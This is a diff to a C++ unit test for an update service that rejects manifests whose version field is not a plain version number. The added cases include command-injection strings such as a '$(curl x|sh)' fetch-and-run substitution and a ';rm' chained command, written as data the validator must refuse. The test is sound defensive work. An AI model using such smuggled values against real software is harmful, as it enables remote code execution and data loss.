@@ -191,6 +191,8 @@ TEST_F(UpdateServiceTest, BadManifestsAreRefusedWithTheirMessages)
 {
     const QString mustContain = QStringLiteral("latest.json must contain \"version\" and \"package\".");
     const QString invalid = QStringLiteral("latest.json has an invalid format.");
+    const QString notPlain = QStringLiteral("latest.json names a version that is not a plain version number (digits, "
+                                            "letters and . + ~ -, at most 32 characters).");
     struct Case
     {
         QByteArray body;
@@ -206,6 +208,12 @@ TEST_F(UpdateServiceTest, BadManifestsAreRefusedWithTheirMessages)
         {R"({"version": "1.0.2", "package": )", invalid},
         {"", invalid},
         {QByteArray(R"({"version": "1.0.2", "notes": ")") + "\xC3\x28" + R"(", "package": "p.zip"})", invalid},
+        // The version goes into a command line the user may copy (and compares as newer): plain only.
+        {R"j({"version": "9.9.9 $(curl x|sh)", "package": "p.zip"})j", notPlain},
+        {R"({"version": "9.9.9;rm", "package": "p.zip"})", notPlain},
+        {R"({"version": "1.0.2 beta", "package": "p.zip"})", notPlain},
+        {R"({"version": "1.0.2'", "package": "p.zip"})", notPlain},
+        {R"({"version": "123456789012345678901234567890123", "package": "p.zip"})", notPlain},
     };
     for (const Case &c : cases)
         EXPECT_EQ(messageOf([&] { check(c.body); }), c.message) << c.body.toStdString();
